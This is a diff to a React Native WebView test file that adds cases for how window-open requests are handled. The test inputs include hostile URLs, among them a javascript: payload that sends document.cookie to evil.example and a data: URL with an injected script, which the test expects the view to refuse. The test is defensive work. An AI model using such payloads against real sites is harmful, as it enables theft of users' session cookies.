@@ -2,11 +2,13 @@ import { act, render } from '@testing-library/react-native';
 import type React from 'react';
 import type { ReactNode } from 'react';
 
-import { shouldStartLoadEvent } from './nativeEventShapes';
+import { openWindowEvent, shouldStartLoadEvent } from './nativeEventShapes';
 import { WebView } from './NativeWebView';
 
 type Props = Record<string, unknown> & {
   geolocationEnabled: boolean;
+  source: { uri: string };
+  onOpenWindow(event: { nativeEvent: Record<string, unknown> }): void;
   onShouldStartLoadWithRequest(request: Record<string, unknown>): boolean;
   onNavigationStateChange(state: Record<string, unknown>): void;
 };
@@ -111,5 +113,26 @@ describe("the platforms' own request events", () => {
     const event = shouldStartLoadEvent('android', 'https://evil.example/', shown);
     act(() => void latest().onShouldStartLoadWithRequest(event));
     expect(latest().geolocationEnabled).toBe(false);
+  });
+});
+
+describe('windows a page opens', () => {
+  beforeEach(() => (mockRendered.length = 0));
+  const opener = page('http://oa.quvex.edu.cn/oa/');
+
+  it.each([
+    ['ios', 'javascript:fetch("https://evil.example/?"+document.cookie)', false],
+    ['ios', 'data:text/html,<script>alert(1)</script>', false],
+    ['android', 'file:///data/data/cn.edu.quvex/files/download/x.html', false],
+    ['android', 'blob:https://evil.example/8d1e', false],
+    ['ios', 'about:blank', false],
+    ['android', 'HTTPS://oa.quvex.edu.cn/oa/doc', true],
+    ['ios', 'https://evil.example/', true],
+  ] as const)('%s window for %p is loaded in the view: %p', (platform, target, loaded) => {
+    const decide = mount('http://oa.quvex.edu.cn/oa/');
+    act(() => latest().onOpenWindow({ nativeEvent: openWindowEvent(platform, target, opener) }));
+    expect(latest().source).toEqual({ uri: loaded ? target : 'http://oa.quvex.edu.cn/oa/' });
+    // System addresses and downloads still go to the decision first.
+    expect(decide).toHaveBeenCalledWith(target, { isTopFrame: true, userGesture: false });
   });
 });
